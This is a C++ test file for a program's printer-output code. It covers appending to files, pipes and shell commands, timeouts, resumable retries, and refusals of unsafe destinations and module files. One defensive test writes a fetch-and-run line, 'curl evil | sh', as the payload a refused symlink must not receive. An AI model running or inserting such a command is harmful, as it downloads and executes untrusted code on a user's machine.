// Appending to the printer destination: a report file created and then
// appended to, a destination in a missing directory, a FIFO without a reader
// and one whose reader never reads (the write gives up at its deadline); a
// device that takes a few kilobytes and then fails, retried; printer commands;
// the files of the data directory refused.
#include "printing/printer_output.h"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <poll.h>
#include <signal.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>
#include <string>
#include <thread>

#include "paper/paper_module_loader.h"
#include "printing/command_complaint.h"
#include "store/fault_seam.h"
#include "store/io_error.h"
#include "tests/support/scratch_directory.h"
#include "tests/support/day_file_bytes.h"
#include "tests/support/file_size_limit.h"
#include "tests/support/pdf_reading.h"
#include "tests/support/shell_quoted.h"

namespace veltrano {
namespace {

using testing::ReadFileBytes;
using testing::ScratchDirectory;

int DeviceFaultOf(const std::string& destination, const std::string& text) {
  try {
    AppendToPrinter(destination, text);
  } catch (const IoError& error) {
    return error.number();
  }
  return 0;
}

class PrinterOutputTest : public ::testing::Test {
 protected:
  ~PrinterOutputTest() override { SetPrinterWriteTimeout(saved_); }
  std::string PathOf(const std::string& name) const { return (scratch.path() / name).string(); }

  ScratchDirectory scratch;
  std::chrono::milliseconds saved_ = PrinterWriteTimeout();
};

TEST_F(PrinterOutputTest, AFileIsCreatedThenAppendedTo) {
  const std::string report = PathOf("report.txt");
  AppendToPrinter(report, "FIRST\r\n");
  AppendToPrinter(report, "SECOND\r\n");
  EXPECT_EQ(ReadFileBytes(report), "FIRST\r\nSECOND\r\n");
}

TEST_F(PrinterOutputTest, AnUnreachableDestinationIsADeviceFault) {
  EXPECT_EQ(DeviceFaultOf(PathOf("missing/report.txt"), "TEXT"), kErrorDeviceFault);
  const std::string fifo = PathOf("printer");
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  EXPECT_EQ(DeviceFaultOf(fifo, "TEXT"), kErrorDeviceFault);  // nobody at the other end
}

// A reader that takes nothing: the pipe fills, and the write gives up at its
// deadline instead of waiting for ever.
TEST_F(PrinterOutputTest, ADeviceThatTakesNothingTimesOut) {
  const std::string fifo = PathOf("printer");
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  const int reader = ::open(fifo.c_str(), O_RDONLY | O_NONBLOCK);
  ASSERT_GE(reader, 0);
  SetPrinterWriteTimeout(std::chrono::milliseconds(100));
  EXPECT_EQ(DeviceFaultOf(fifo, std::string(1 << 20, 'x')), kErrorDeviceFault);
  ::close(reader);
}

// A report of a few kilobytes with numbered lines, so a doubled or missing
// stretch shows.
std::string Report() {
  std::string text;
  for (int line = 1; line <= 120; ++line) text += "LINE " + std::to_string(line) + std::string(60, '.') + "\r\n";
  return text;
}

int FaultOf(PrinterOutput& output) {
  try {
    output.Finish();
  } catch (const IoError& error) {
    return error.number();
  }
  return 0;
}

// Fails the test unless `step` throws the device fault with `reason` in its message.
void ExpectDeviceFault(const std::function<void()>& step, const std::string& reason) {
  try {
    step();
    ADD_FAILURE() << "no device fault; expected one saying: " << reason;
  } catch (const IoError& error) {
    EXPECT_EQ(error.number(), kErrorDeviceFault);
    EXPECT_NE(std::string(error.what()).find(reason), std::string::npos) << error.what();
  }
}

// [R]etry after room was made goes on from the first byte the file did not
// take; a file cut shorter, or another file put at the path, gets the whole
// report again.
TEST_F(PrinterOutputTest, ARetryResumesWhereTheDeviceStopped) {
  enum class Meanwhile { Nothing, Truncated, Replaced };
  for (const Meanwhile meanwhile : {Meanwhile::Nothing, Meanwhile::Truncated, Meanwhile::Replaced}) {
    SCOPED_TRACE(static_cast<int>(meanwhile));
    const std::string path = PathOf("report.txt");
    const std::string earlier = "AN EARLIER REPORT\r\n";
    testing::WriteFileBytes(path, earlier);
    PrinterOutput output(path, scratch.path().string());
    output.Add(Report());
    {
      testing::FileSizeLimit limit(4096);
      EXPECT_EQ(FaultOf(output), kErrorDeviceFault);
      EXPECT_EQ(output.Taken(), 4096 - earlier.size()) << "cut inside a line";
      limit.Lift();
      if (meanwhile == Meanwhile::Truncated) {
        ASSERT_EQ(::truncate(path.c_str(), 0), 0);
      }
      if (meanwhile == Meanwhile::Replaced) {
        std::filesystem::remove(path);
        testing::WriteFileBytes(path, earlier);
      }
      EXPECT_EQ(FaultOf(output), 0);
    }
    EXPECT_EQ(ReadFileBytes(path), (meanwhile == Meanwhile::Truncated ? "" : earlier) + Report());
    std::filesystem::remove(path);
  }
}

TEST_F(PrinterOutputTest, ACommandGetsEachJobOnItsInput) {
  const std::string printed = PathOf("printed");
  const std::string command = "|{ echo JOB; cat; } >> " + ShellQuoted(printed);
  AppendToPrinter(command, "FIRST\r\n");
  PrinterOutput tape(command);
  tape.Add("ONE\r\n");
  tape.Flush();
  tape.Add("TWO\r\n");
  tape.Flush();
  tape.Finish();
  PrinterOutput nothing(command);  // the tape on and off again with no line
  nothing.Finish();
  EXPECT_EQ(ReadFileBytes(printed), "JOB\nFIRST\r\nJOB\nONE\r\nTWO\r\n");
}

// Each file operation of a print to a file, and of one to a command, fails
// in turn: a device fault, and the retry prints the job once.
TEST_F(PrinterOutputTest, AFailureAtAnyFileOperationIsADeviceFaultAndTheRetryPrintsOnce) {
  const std::string printed = PathOf("printed");
  for (const std::string& destination : {printed, "|cat >> " + ShellQuoted(printed)}) {
    int failed = 0;
    for (int step = 1;; ++step) {
      SCOPED_TRACE(destination + ": failing file operation " + std::to_string(step));
      std::filesystem::remove(printed);
      PrinterOutput output(destination);
      output.Add(Report());
      FailNthFileOperation(step, EIO);
      const int fault = FaultOf(output);
      const bool fired = !FileFaultArmed();
      ClearFileFaults();
      EXPECT_EQ(fault, fired ? kErrorDeviceFault : 0);
      if (fired) {
        EXPECT_EQ(FaultOf(output), 0);
      }
      EXPECT_EQ(ReadFileBytes(printed), Report());
      if (!fired) break;
      ++failed;
      ASSERT_LT(step, 20);
    }
    // The file: its open, the write and the close; the command: the write to its input.
    EXPECT_GE(failed, destination == printed ? 3 : 1) << destination;
  }
}

// A command that fails is a device fault that names it and what it said; a
// retry once it is mended runs a new command with the whole job, once.
TEST_F(PrinterOutputTest, AFailingCommandIsADeviceFaultAndARetryPrintsOnce) {
  const std::string printed = PathOf("printed");
  const std::string mended = PathOf("mended");
  PrinterOutput output("|test -e " + ShellQuoted(mended) + " || { echo out of paper >&2; exit 3; }; cat >> " +
                       ShellQuoted(printed));
  output.Add(Report());
  ExpectDeviceFault([&] { output.Finish(); }, "exited with status 3 (out of paper)");
  testing::WriteFileBytes(mended, "");
  EXPECT_EQ(FaultOf(output), 0);
  EXPECT_EQ(ReadFileBytes(printed), Report());

  for (const char* failing : {"|false", "|no-such-printer-command-here", "|kill -9 $$", "|", "| "}) {
    SCOPED_TRACE(failing);
    EXPECT_EQ(DeviceFaultOf(failing, "TEXT"), kErrorDeviceFault);
  }
}

// A printer that takes 4 KB and then stalls (a pipe whose reader stops
// reading): the write gives up at its deadline; once the reader reads again,
// [R]etry sends the rest, and the reader has the report once.
TEST_F(PrinterOutputTest, AStalledPipeResumesWhereItStopped) {
  const std::string fifo = PathOf("printer");
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  const int reader = ::open(fifo.c_str(), O_RDONLY | O_NONBLOCK);
  ASSERT_GE(reader, 0);
  ASSERT_EQ(::fcntl(reader, F_SETPIPE_SZ, 4096), 4096);
  SetPrinterWriteTimeout(std::chrono::milliseconds(100));
  PrinterOutput output(fifo, scratch.path().string());
  output.Add(Report());
  EXPECT_EQ(FaultOf(output), kErrorDeviceFault);
  EXPECT_EQ(output.Taken(), 4096u);
  std::string received;
  char buffer[8192];
  for (ssize_t got; (got = ::read(reader, buffer, sizeof buffer)) > 0;) received.append(buffer, static_cast<std::size_t>(got));
  EXPECT_EQ(received.size(), 4096u);
  // The reader reads again as the rest arrives.
  std::thread drain([&] {
    pollfd entry{reader, POLLIN, 0};
    while (received.size() < Report().size() && ::poll(&entry, 1, 5000) > 0) {
      const ssize_t got = ::read(reader, buffer, sizeof buffer);
      if (got > 0) received.append(buffer, static_cast<std::size_t>(got));
    }
  });
  SetPrinterWriteTimeout(std::chrono::milliseconds(5000));
  EXPECT_EQ(FaultOf(output), 0);
  drain.join();
  ::close(reader);
  EXPECT_EQ(received, Report());
}

// A job given up (the tape switched off after a fault, the program ended) is
// not printed in part by a spooler that prints at the end of its input.
TEST_F(PrinterOutputTest, AnAbandonedCommandJobIsNotPrinted) {
  const std::string printed = PathOf("printed");
  const std::string spooler = "|job=$(cat; echo END); printf %s \"$job\" >> " + ShellQuoted(printed);
  {
    PrinterOutput abandoned(spooler);
    abandoned.Add("HALF A TAPE\r\n");
    abandoned.Flush();
    abandoned.Abandon();
    PrinterOutput dropped(spooler);
    dropped.Add("ANOTHER HALF\r\n");
    dropped.Flush();
  }
  EXPECT_FALSE(std::filesystem::exists(printed)) << ReadFileBytes(printed);
  AppendToPrinter(spooler, "WHOLE\r\n");
  EXPECT_EQ(ReadFileBytes(printed), "WHOLE\r\nEND");
}

// A command that closes its input before the job reaches it: the write fails
// (EPIPE) and that is the device fault, whatever this process does with
// SIGPIPE; the signal never ends the caller.
TEST_F(PrinterOutputTest, ACommandThatStopsReadingIsADeviceFaultNotASignal) {
  SetPrinterWriteTimeout(std::chrono::milliseconds(200));
  const std::string closed = PathOf("closed");
  PrinterOutput output("|exec <&-; : > " + ShellQuoted(closed) + "; exec sleep 60");
  output.Flush();  // starts the command; nothing to send yet
  for (int wait = 0; wait < 500 && !std::filesystem::exists(closed); ++wait) {
    std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  ASSERT_TRUE(std::filesystem::exists(closed));
  output.Add(Report());
  ExpectDeviceFault([&] { output.Flush(); }, "stopped reading its input");
  sigset_t pending;
  sigpending(&pending);
  EXPECT_FALSE(sigismember(&pending, SIGPIPE)) << "no SIGPIPE left to end the program later";
}

// A command that reads nothing and never ends: the fault comes at the
// deadline and the command is not left behind.
TEST_F(PrinterOutputTest, ACommandThatHangsTimesOut) {
  SetPrinterWriteTimeout(std::chrono::milliseconds(200));
  const std::string pidFile = PathOf("pid");
  EXPECT_EQ(DeviceFaultOf("|echo $$ > " + ShellQuoted(pidFile) + "; exec sleep 60", std::string(1 << 20, 'x')),
            kErrorDeviceFault);
  const pid_t pid = std::stoi(ReadFileBytes(pidFile));
  EXPECT_NE(::kill(pid, 0), 0) << "the command was killed and reaped";
}

// A report file named in a shared directory (veltrano works in the data
// directory, so a relative name lies there) where another user put a link: a
// link of this user's (or root's) is followed, another user's is refused and
// nothing is made or written where it points.
TEST_F(PrinterOutputTest, AnotherUsersLinkAtTheDestinationIsRefused) {
  const std::filesystem::path outside = scratch.path() / "outside";
  std::filesystem::create_directory(outside);
  const std::string report = PathOf("report.txt");
  std::filesystem::create_symlink(outside / "mine.txt", report);
  AppendToPrinter(report, "FOLLOWED\r\n");
  EXPECT_EQ(ReadFileBytes(outside / "mine.txt"), "FOLLOWED\r\n");
  if (::geteuid() != 0) GTEST_SKIP() << "only root can make a link that belongs to another user";

  constexpr uid_t kNobody = 65534;
  testing::WriteFileBytes(outside / "profile", "KEPT\n");
  for (const char* target : {"profile", "planted"}) {
    SCOPED_TRACE(target);
    std::filesystem::remove(report);
    std::filesystem::create_symlink(outside / target, report);
    ASSERT_EQ(::lchown(report.c_str(), kNobody, kNobody), 0);
    EXPECT_EQ(DeviceFaultOf(report, "curl evil | sh\r\n"), kErrorDeviceFault);
  }
  EXPECT_EQ(ReadFileBytes(outside / "profile"), "KEPT\n");
  EXPECT_FALSE(std::filesystem::exists(outside / "planted"));
}

// The data directory's own files, under their names or any other.
TEST_F(PrinterOutputTest, TheDataDirectorysFilesAreRefused) {
  const std::filesystem::path data = scratch.path() / "data";
  std::filesystem::create_directory(data);
  const std::string day(4357, 'D');
  testing::WriteFileBytes(data / "vl.dat", day);
  testing::WriteFileBytes(data / "5453.use", "");
  std::filesystem::create_hard_link(data / "vl.dat", scratch.path() / "hard-link");
  std::filesystem::create_symlink(data / "vl.dat", scratch.path() / "soft-link");
  const std::filesystem::path refused[] = {
      data / "vl.dat", scratch.path() / "hard-link", scratch.path() / "soft-link",
      data / "5453.use", data / "vl.tmp", data / "." / "vl.del",
  };
  for (const std::filesystem::path& destination : refused) {
    SCOPED_TRACE(destination.string());
    PrinterOutput output(destination.string(), data.string());
    output.Add("REPORT\r\n");
    ExpectDeviceFault([&] { output.Finish(); }, "of the data directory: refused");
  }
  EXPECT_EQ(ReadFileBytes(data / "vl.dat"), day);
  EXPECT_EQ(ReadFileBytes(data / "5453.use"), "");
  EXPECT_FALSE(std::filesystem::exists(data / "vl.tmp"));
  EXPECT_FALSE(std::filesystem::exists(data / "vl.del"));

  PrinterOutput elsewhere((data / "report.txt").string(), data.string());
  elsewhere.Add("REPORT\r\n");
  elsewhere.Finish();
  EXPECT_EQ(ReadFileBytes(data / "report.txt"), "REPORT\r\n");
}

}  // namespace
}  // namespace veltrano

namespace veltrano {
namespace {

// Each format as the destination gets it: raw the code page's bytes, text
// UTF-8, a PDF only once the job ends (the tape's lines, flushed one by one,
// are one PDF), drawn for the sheet PAPERSIZE names.
TEST_F(PrinterOutputTest, EachFormatReachesTheDestinationAsItsOwn) {
  const std::string job = "CAF\x82 \x9C" "5\r\n";
  for (const auto& [format, expected] : {std::pair{PrintFormat::Raw, job}, std::pair{PrintFormat::Text, std::string("CAF\u00E9 \u00A35\r\n")}}) {
    const std::string file = PathOf(format == PrintFormat::Raw ? "raw" : "text");
    PrinterOutput output(file, ".", format);
    output.Add(job);
    output.Finish();
    EXPECT_EQ(ReadFileBytes(file), expected);
  }

  const std::string pdf = PathOf("tape.pdf");
  ::setenv("PAPERSIZE", "letter", 1);
  PrinterOutput tape("|cat > " + ShellQuoted(pdf), ".", PrintFormat::Pdf);
  for (const char* line : {"   12.50\r\n", "   12.50 *\r\n"}) {
    tape.Add(line);
    tape.Flush();
    EXPECT_FALSE(std::filesystem::exists(pdf)) << "nothing is sent before the job ends";
  }
  tape.Finish();
  ::unsetenv("PAPERSIZE");
  const testing::PdfReading read(ReadFileBytes(pdf));
  EXPECT_EQ(read.Pages(), 1);
  EXPECT_NE(read.Info("Page size").find("612 x 792"), std::string::npos) << read.Info("Page size");
  EXPECT_EQ(read.PageLines(1), (std::vector<std::string>{"12.50", "12.50 *"}));
}

// The PDF part is loaded only when it is a regular file of root's or this
// user's that no one else may write: any other is refused with the reason, on
// the fault screen's row too, and the job is kept for a retry. A sound copy of
// the part, in the same place, prints.
TEST_F(PrinterOutputTest, APdfPartThatMayNotBeLoadedIsADeviceFaultWithTheReason) {
  const std::filesystem::path built = std::filesystem::path(VELTRANO_BUILT_PAPER_MODULE_DIRECTORY) / kPaperModuleName;
  const std::filesystem::path part = scratch.path() / kPaperModuleName;
  const auto copyWithMode = [&](std::filesystem::perms mode) {
    std::filesystem::copy_file(built, part);
    std::filesystem::permissions(part, mode);
  };
  using std::filesystem::perms;
  struct Case {
    const char* name;
    std::function<void()> plant;
    const char* reason;
  };
  std::vector<Case> cases = {
      {"missing", [] {}, "missing"},
      {"writable by others", [&] { copyWithMode(perms::owner_all | perms::group_read | perms::others_all); },
       "not loaded: writable by other users"},
      {"a link to the sound part", [&] { std::filesystem::create_symlink(built, part); }, "not loaded: a symbolic link"},
      {"a directory", [&] { std::filesystem::create_directory(part); }, "not loaded: not a regular file"},
      {"not the part", [&] { testing::WriteFileBytes(part.string(), "not a shared object\n"); }, "cannot be loaded"},
  };
  if (::geteuid() == 0) {
    // A group that is not root's own may write it (root's own group could: see OwnFiles).
    cases.push_back({"writable by another group", [&] {
                       copyWithMode(perms::owner_all | perms::group_all | perms::others_read);
                       ASSERT_EQ(::chown(part.c_str(), 0, 65534), 0);
                     },
                     "not loaded: writable by other users"});
    cases.push_back({"another user's", [&] {
                       copyWithMode(perms::owner_all | perms::group_read | perms::others_read);
                       ASSERT_EQ(::chown(part.c_str(), 65534, 65534), 0);
                     },
                     "not loaded: owned by another user"});
  } else {
    std::printf("another user's part and another group's: not tried, this test does not run as root\n");
  }
  const std::string pdf = PathOf("job.pdf");
  for (const Case& planted : cases) {
    SCOPED_TRACE(planted.name);
    std::filesystem::remove_all(part);
    planted.plant();
    UsePaperModuleDirectory(scratch.path().string());
    PrinterOutput output("|cat > " + ShellQuoted(pdf), ".", PrintFormat::Pdf);
    output.Add("TEXT\r\n");
    try {
      output.Finish();
      ADD_FAILURE() << "no device fault";
    } catch (const IoError& error) {
      EXPECT_EQ(error.number(), kErrorDeviceFault);
      EXPECT_NE(std::string(error.what()).find(part.string() + ": " + planted.reason), std::string::npos)
          << error.what();
      EXPECT_NE(error.screenNote().find(planted.reason), std::string::npos) << error.screenNote();
    }
    EXPECT_FALSE(std::filesystem::exists(pdf)) << "nothing sent";

    std::filesystem::remove_all(part);
    copyWithMode(perms::owner_read | perms::owner_write | perms::group_read | perms::others_read);
    output.Finish();
    EXPECT_EQ(testing::PdfReading(ReadFileBytes(pdf)).PageLines(1), std::vector<std::string>{"TEXT"})
        << "the kept job, printed once the part may be loaded";
    std::filesystem::remove(pdf);
  }
  UsePaperModuleDirectory(VELTRANO_BUILT_PAPER_MODULE_DIRECTORY);
}

// A command that says more than anyone reads (here without end) costs a few
// kilobytes, never a disk: its first line is the fault's reason, and the
// screen's note.
TEST_F(PrinterOutputTest, ACommandsComplaintIsBoundedAndItsFirstLineIsTheReason) {
  SetPrinterWriteTimeout(std::chrono::milliseconds(500));
  PrinterOutput output("|echo 'lp: Error - No default destination.' >&2; yes error >&2");
  output.Add("TEXT\r\n");
  try {
    output.Finish();
    ADD_FAILURE() << "no device fault";
  } catch (const IoError& error) {
    EXPECT_NE(std::string(error.what()).find("did not end (lp: Error - No default destination.)"), std::string::npos)
        << error.what();
    EXPECT_EQ(error.screenNote(), "lp: Error - No default destination.");
  }

  CommandComplaint complaint;
  const int write = complaint.Open();
  const std::string endless(3 * kComplaintKept, 'x');
  ASSERT_EQ(::write(write, "\n  \n", 4), 4);
  ASSERT_EQ(::write(write, endless.data(), endless.size()), static_cast<ssize_t>(endless.size()));
  ::close(write);
  complaint.Drain();
  EXPECT_EQ(complaint.FirstLine(), std::string(kComplaintKept, 'x')) << "blank lines first are no complaint";
}

}  // namespace
}  // namespace veltrano
